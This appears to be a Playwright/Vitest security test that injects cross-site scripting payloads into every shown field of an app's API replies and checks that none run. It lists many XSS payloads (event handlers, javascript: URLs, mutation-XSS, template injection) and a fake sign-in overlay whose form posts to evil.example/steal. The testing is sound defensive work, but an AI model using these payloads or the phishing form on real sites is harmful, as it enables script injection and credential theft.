// Script payloads in every text and markup field the app shows: the service's replies are
// rewritten on their way so that each shown field carries payloads, and every screen and modal
// that shows such a field is opened. Nothing may run (no dialog, no call of the page's hook, no
// page error), no frame off the allowed list may load, and no payload may reach the page's
// policy as a script or frame it had to block.
import { describe, it, expect, afterAll } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { useBrowser, signInAs, baseURL } from './browser'
import { FRAME_HOSTS } from '../service/security'

const t = useBrowser()
const API = '/DesktopModules/ORVServices/API/ServiceMethods'

/** Each payload calls the page's hook or opens a dialog if it ever runs, and shows "xss" if it arrives. */
const SCRIPTS: ((n: number) => string)[] = [
  (n) => `<script>__hit(${n})</script>xss`,
  (n) => `<img src=x onerror="__hit(${n})">xss`,
  (n) => `<img src=x onerror=alert(${n})>xss`,
  (n) => `<svg onload="__hit(${n})">xss</svg>`,
  (n) => `<svg><script>__hit(${n})</script></svg>xss`,
  (n) => `<svg><animate onbegin="__hit(${n})" attributeName="x" dur="1s"/></svg>xss`,
  (n) => `<iframe src="javascript:__hit(${n})"></iframe>xss`,
  (n) => `<iframe srcdoc="<script>parent.__hit(${n})</script>"></iframe>xss`,
  (n) => `<iframe src="data:text/html,<script>parent.__hit(${n})</script>"></iframe>xss`,
  () => `<iframe src="https://evil.example/frame"></iframe>xss`,
  () => `<iframe src="//evil.example/frame"></iframe>xss`,
  () => `<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>xss`,
  (n) => `<object data="javascript:__hit(${n})"></object><embed src="javascript:__hit(${n})">xss`,
  (n) => `<a href="javascript:__hit(${n})">xss</a><a href=" JaVaScRiPt:__hit(${n})">xss</a>`,
  (n) => `<form action="javascript:__hit(${n})"><input autofocus onfocus="__hit(${n})"><button>xss</button></form>`,
  (n) => `<details open ontoggle="__hit(${n})">xss</details>`,
  (n) => `<video><source onerror="__hit(${n})"></video>xss`,
  (n) => `<body onload="__hit(${n})">xss`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror="__hit(${n})"></style></mglyph></table></mtext></math>xss`,
  (n) => `<noscript><p title="</noscript><img src=x onerror=__hit(${n})>">xss</p></noscript>`,
  (n) => `<div style="background:url(javascript:__hit(${n}))">xss</div><style>@import 'javascript:__hit(${n})';</style>`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:__hit(${n})">xss`,
  (n) => `<base href="javascript:__hit(${n})//">xss`,
  (n) => `<marquee onstart="__hit(${n})">xss</marquee>`,
  (n) => `"><img src=x onerror=__hit(${n})>xss`,
  (n) => `'><svg/onload=__hit(${n})>xss`,
  (n) => `<template><img src=x onerror=__hit(${n})></template>xss`,
  (n) => `{{constructor.constructor('__hit(${n})')()}}xss`,
  () => `<link rel="stylesheet" href="https://evil.example/x.css">xss`,
  () => `\u202exss\u0000💥<p>`,
]
/** Payloads of the fields that hold an address (pictures, media, links). */
const ADDRESSES: ((n: number) => string)[] = [
  (n) => `javascript:__hit(${n})`,
  (n) => ` JaVaScRiPt:alert(${n})`,
  (n) => `data:text/html,<script>parent.__hit(${n})</script>`,
  () => 'https://evil.example/xss.png',
  () => '//evil.example/xss.mp4',
  (n) => `"><img src=x onerror=__hit(${n})>`,
]

// Keeps one payload from swallowing the next when the corpus is one markup text.
const RESET = '</textarea></title></style></noscript></noembed></noframes></xmp></iframe></select></template></math></svg>]]>-->'
const ALL_MARKUP = SCRIPTS.map((p, i) => p(i + 1)).join(RESET)

/** Reply fields the screens show as text. */
const TEXT = new Set(
  ('FirstName LastName DisplayName PostMessage Comment Message CategoryName CompanyName ContentDesc ContentTitle Country CountryName City ' +
    'State ZipCode Address1 Address2 MobileNumber EmailAddress Gender Name NotificationText OfferName ProdDesc ProductName PaypalID QuillonId ' +
    'ShowLikes Speciality SubTitle TitleName UserCode BUserCode CurrencyCode').split(' '),
)
/** Reply fields the screens show as markup. */
const MARKUP = new Set(['DesignPortion', 'FrountHtml', 'PageHtml', 'Android_HtmlContent'])
/** Reply fields holding an address. */
const ADDRESS = new Set(
  'ProfilePic BannerPic bannerPic MediaFile PosterImage ImageIcon ImageUrl ContentImage CategoryIcon ProductImage VideoUrl Url link VideoContent BVideoContent'.split(' '),
)

const allowedFrame = (url: string) => {
  if (url === '' || url === 'about:blank' || url.startsWith('chrome-error:')) return true
  try {
    const origin = new URL(url).origin
    return origin === new URL(baseURL()).origin || FRAME_HOSTS.includes(origin)
  } catch {
    return false
  }
}

const cases = new Set<string>()
const screens = new Set<string>()
afterAll(() => {
  console.log(`script payloads: ${SCRIPTS.length + ADDRESSES.length} payloads, ${cases.size} field and payload cases on ${screens.size} screens`)
})

interface Watch {
  dialogs: string[]
  offList: string[]
  /** Waits for the replies of a step, then checks the page. */
  settle(step: string, showsText?: boolean): Promise<void>
}

/** Rewrites every reply, stubs every outside address, and watches what could run. */
async function watch(page: Page): Promise<Watch> {
  const dialogs: string[] = []
  const offList: string[] = []
  let inFlight = 0
  let lastDone = Date.now()
  let next = 0
  await page.context().addInitScript(() => {
    const w = window as unknown as { __hits: number[]; __hit(n: number): void }
    w.__hits = []
    w.__hit = (n) => w.__hits.push(n)
  })
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  const own = new URL(baseURL()).origin
  await page.context().route(
    (url) => url.origin !== own,
    (route: Route) => {
      const req = route.request()
      if (req.isNavigationRequest() && !allowedFrame(req.url())) offList.push(req.url())
      if (req.isNavigationRequest() && allowedFrame(req.url())) return route.fulfill({ contentType: 'text/html', body: '<p>player</p>' })
      return route.abort()
    },
  )
  const rewrite = (value: unknown, key: string, op: string): unknown => {
    if (Array.isArray(value)) return value.map((v) => rewrite(v, key, op))
    if (value && typeof value === 'object') {
      return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, k === 'Status' ? v : rewrite(v, k, op)]))
    }
    if (typeof value !== 'string') return value
    const i = next++
    if (MARKUP.has(key)) {
      SCRIPTS.forEach((_, n) => cases.add(`${op}.${key}:${n}`))
      return ALL_MARKUP
    }
    if (TEXT.has(key)) {
      cases.add(`${op}.${key}:${i % SCRIPTS.length}`)
      return SCRIPTS[i % SCRIPTS.length](i)
    }
    if (ADDRESS.has(key)) {
      cases.add(`${op}.${key}:a${i % ADDRESSES.length}`)
      return ADDRESSES[i % ADDRESSES.length](i)
    }
    return value
  }
  await page.route(`**${API}/*`, async (route) => {
    inFlight++
    try {
      const op = new URL(route.request().url()).pathname.split('/').pop()!
      const res = await route.fetch()
      const reply = await res.json().catch(() => undefined)
      if (reply === undefined) return await route.fulfill({ response: res })
      await route.fulfill({ response: res, json: rewrite(reply, '', op) })
    } catch {
      // The page went on meanwhile.
    } finally {
      inFlight--
      lastDone = Date.now()
    }
  })
  return {
    dialogs,
    offList,
    async settle(step, showsText = true) {
      screens.add(step)
      const until = Date.now() + 8000
      while (Date.now() < until && (inFlight > 0 || Date.now() - lastDone < 400)) await page.waitForTimeout(100)
      // Players and media get a moment to try.
      await page.waitForTimeout(200)
      const hits: number[] = []
      // What the page's policy would have had to stop: a handler, a script address or a script in the page.
      const blocked: string[] = []
      for (const frame of page.frames()) {
        if (!allowedFrame(frame.url()) && frame.url() !== 'about:srcdoc') offList.push(frame.url())
        if (frame.url() === 'about:srcdoc') offList.push('a frame of inline markup')
        // A frame that never answers (blocked, or of another origin) has nothing to report.
        // Chromium's own page in a frame it refused to load is no markup of the app.
        if (frame.url().startsWith('chrome-error:')) continue
        const seen = await Promise.race([frame.evaluate(inspect).catch(() => null), new Promise<null>((resolve) => setTimeout(() => resolve(null), 1000))])
        if (seen) {
          hits.push(...seen.hits)
          blocked.push(...seen.unsafe)
        }
      }
      expect({ step, hits, dialogs, offList, blocked }).toEqual({ step, hits: [], dialogs: [], offList: [], blocked: [] })
      expect(page.url().startsWith(own), `${step}: the app stays`).toBe(true)
      if (showsText) await expect.poll(() => page.evaluate(() => document.body.innerText.toLowerCase().includes('xss')), { message: `${step}: the payloads arrived` }).toBe(true)
    },
  }
}

/** In a frame: the hook's calls, and every element of the page that could run script were the policy not there. */
function inspect() {
  const unsafe: string[] = []
  const scriptAddress = /^\s*(javascript|vbscript|data:text\/html)/i
  // Pictures and videos never run an address; frames, links, forms and scripts do.
  const runs = (tag: string, name: string) =>
    name === 'href' || name === 'xlink:href' || name === 'action' || name === 'formaction' || (name === 'src' && /^(iframe|frame|embed|script)$/.test(tag)) || (name === 'data' && tag === 'object')
  for (const el of Array.from(document.body?.querySelectorAll('*') ?? [])) {
    const tag = el.tagName.toLowerCase()
    for (const a of Array.from(el.attributes)) {
      const name = a.name.toLowerCase()
      if (name.startsWith('on') || name === 'srcdoc' || (runs(tag, name) && scriptAddress.test(a.value))) unsafe.push(`<${tag} ${name}="${a.value.slice(0, 40)}">`)
    }
    const src = el.getAttribute('src')
    if (tag === 'script' && (!src || new URL(src, location.href).origin !== location.origin)) unsafe.push(`<script>${el.textContent?.slice(0, 40)}`)
    // A style sheet of the service's could restyle or cover the app as surely as a script runs.
    if (/^(object|embed|base|meta|style|link)$/.test(tag)) unsafe.push(`<${tag}>`)
  }
  return { hits: (window as unknown as { __hits?: number[] }).__hits ?? [], unsafe }
}

const shown = (page: Page, state: string) => page.locator(`.screen[data-state="${state}"]:visible`).waitFor()
const go = (page: Page, address: string) => page.evaluate((a) => (location.hash = a), address)

/** Opens an address of the app and checks it once its replies have come. */
/** Lists that show pictures only: their payloads are the addresses. */
const PICTURES_ONLY = new Set(['customer.category', 'member.feedTools', 'member.MyQuillonProduct'])

async function visit(page: Page, w: Watch, state: string, address: string) {
  await go(page, address)
  await shown(page, state)
  await w.settle(state, !PICTURES_ONLY.has(state))
}

describe('markup of the service', () => {
  it('draws nothing over the app: a terms text dressed as a sign-in box stays a text inside its box', async () => {
    const { page } = t
    const fake =
      '<p class="kept">Our terms</p><div style="position:fixed;inset:0;z-index:99999;background:#fff;width:100vw;height:100vh"><h2>Session expired</h2><p>Please sign in again</p>' +
      '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Password"><button>Sign in</button></form></div>' +
      '<div style="position:absolute;top:0;left:0;width:100dvw;height:100dvh;transform:translate(-10px,-10px)">cover</div><iframe></iframe>'
    await page.route(`**${API}/GetTermsConditions`, (route) =>
      route.fulfill({ json: { Status: { ResponseCode: 200 }, Terms_Conditions: { Android_HtmlContent: fake, VideoContent: '', BVideoContent: '' } } }),
    )
    await signInAs(page, 'client.demo@example.com', { terms: false })
    await go(page, '#/customer/NewsFeeds')
    const text = page.locator('.terms-popup__text')
    await text.locator('.kept').waitFor()
    const drawn = await text.evaluate((box) => {
      const outer = box.getBoundingClientRect()
      const out: string[] = []
      for (const el of Array.from(box.querySelectorAll('*'))) {
        const style = getComputedStyle(el)
        const r = el.getBoundingClientRect()
        if (style.position === 'fixed' || style.position === 'absolute' || style.position === 'sticky') out.push(`${el.tagName} is ${style.position}`)
        // Wrapped text may run below the box, where the popup scrolls; never beside or above it.
        if (r.width > 0 && (r.left < outer.left - 1 || r.right > outer.right + 1 || r.top < outer.top - 1)) out.push(`${el.tagName} leaves the box`)
        if (/^(INPUT|BUTTON|FORM|SELECT|TEXTAREA|IFRAME)$/.test(el.tagName)) out.push(`${el.tagName} is there`)
      }
      return { out, text: box.textContent }
    })
    expect(drawn.out).toEqual([])
    // The words stay, as words of the terms.
    expect(drawn.text).toContain('Please sign in again')
    await expect(page.locator('input[type="password"]').count()).resolves.toBe(0)
  })
})

describe('script payloads in every shown field', () => {
  it('run nowhere on the customer\'s screens, the registration and the terms', { timeout: 120_000 }, async () => {
    const { page } = t
    const w = await watch(page)
    await page.goto('/')
    await page.locator('.login__signup').click()
    await page.locator('select[name="country"] option').nth(1).waitFor({ state: 'attached' })
    await page.locator('.registration__terms').click()
    await page.locator('.terms__text').waitFor()
    await w.settle('register: terms')
    await page.locator('.terms__close').click()

    // A customer who has not accepted the terms yet: the terms popup over the feed.
    // Without its code in the record, the invite screen asks the service for it.
    await signInAs(page, 'client.demo@example.com', { terms: false, usercode: undefined })
    await page.request.post(`${API}/AddToCart`, { data: { DNNUserId: 2, ProductId: 1, IsVip: '0', OfferId: 0, Quantity: 1, CreatedBy: 2 } })
    await go(page, '#/customer/NewsFeeds')
    await page.locator('.terms-popup__text').waitFor()
    await w.settle('customer.NewsFeeds: terms popup')
    await page.locator('.terms-popup__tick').check()
    await page.locator('.terms-popup__accept').click()
    await page.locator('.terms-popup').waitFor({ state: 'detached' })
    const feed = page.locator('.screen[data-state="customer.NewsFeeds"]:visible')
    await feed.locator('.feed-item').first().waitFor()
    await w.settle('customer.NewsFeeds')

    await feed.locator('.feed-item__comment').first().click()
    await page.locator('ion-modal.comments-modal .comment-row__text, ion-modal.comments-modal .comments-modal__post').first().waitFor()
    await w.settle('comments modal')
    await page.locator('ion-modal.comments-modal .comments-modal__back').click()
    await page.locator('ion-modal.comments-modal').waitFor({ state: 'hidden' })
    await feed.locator('.feed-item__likes').first().click()
    await page.locator('ion-modal.likes-modal').waitFor()
    await w.settle('likes modal')
    await page.keyboard.press('Escape')
    await page.locator('ion-modal.likes-modal').waitFor({ state: 'hidden' })

    await page.locator('.cart-button').click()
    await page.locator('ion-modal .cart-line').first().waitFor()
    await w.settle('cart')
    await page.keyboard.press('Escape')
    await page.locator('ion-modal .cart-line').first().waitFor({ state: 'hidden' })

    for (const [state, address] of [
      ['customer.category', '#/customer/category'],
      ['customer.products', '#/customer/products/1'],
      ['customer.products', '#/customer/products/3'],
      ['customer.product-detail', '#/customer/product-detail/1'],
      ['customer.feedFitness', '#/customer/feedFitness'],
      ['customer.FitnessDetails', '#/customer/FitnessDetails/3/Exercise'],
      ['customer.customerNotifications', '#/customer/customerNotifications'],
      ['customer.customerinviteFriendsEmail', '#/customer/customerinviteFriendsEmail'],
      ['customer.Tools', '#/customer/Tools'],
      ['customer.chats', '#/customer/chats'],
      ['customer.chat-details', '#/customer/chat-details/1'],
      ['customer.Profile', '#/customer/Profile'],
      ['customer.About', '#/customer/About'],
      ['customer.Friends', '#/customer/Friends'],
      ['customer.friend-detail', '#/customer/Friends/1'],
      ['customer.MembersList', '#/customer/MembersList'],
    ]) {
      await visit(page, w, state, address)
      if (address.endsWith('product-detail/1')) {
        await page.locator('.screen[data-state="customer.product-detail"]:visible .offer__button').first().click()
        await shown(page, 'customer.offersummary')
        await w.settle('customer.offersummary')
      }
    }
  })

  it('run nowhere on the member\'s screens', { timeout: 120_000 }, async () => {
    const { page } = t
    const w = await watch(page)
    await signInAs(page, 'coach.demo@example.com')
    for (const [state, address] of [
      ['member.memberFeeds', '#/member/memberFeeds'],
      ['member.memtopicCategory', '#/member/memtopicCategory/1'],
      ['member.feedTools', '#/member/feedTools'],
      ['member.Tools-Details', '#/member/Tools-Details/2'],
      ['member.Tools-Details', '#/member/Tools-Details/3'],
      ['member.FitnessDetails', '#/member/FitnessDetails/3/Exercise'],
      ['member.MyQuillonProduct', '#/member/MyQuillonProduct'],
      ['member.Prod-Details', '#/member/Prod-Details/1'],
      ['member.memberNotifications', '#/member/memberNotifications'],
      ['member.friendRequests', '#/member/friendRequests'],
      ['member.memberTools', '#/member/memberTools'],
      ['member.chats', '#/member/chats'],
      ['member.chat-details', '#/member/chat-details/2'],
      ['member.memberProfile', '#/member/memberProfile'],
      ['member.Friends', '#/member/Friends'],
      ['member.membersList', '#/member/membersList'],
    ]) {
      await visit(page, w, state, address)
    }
  })
})
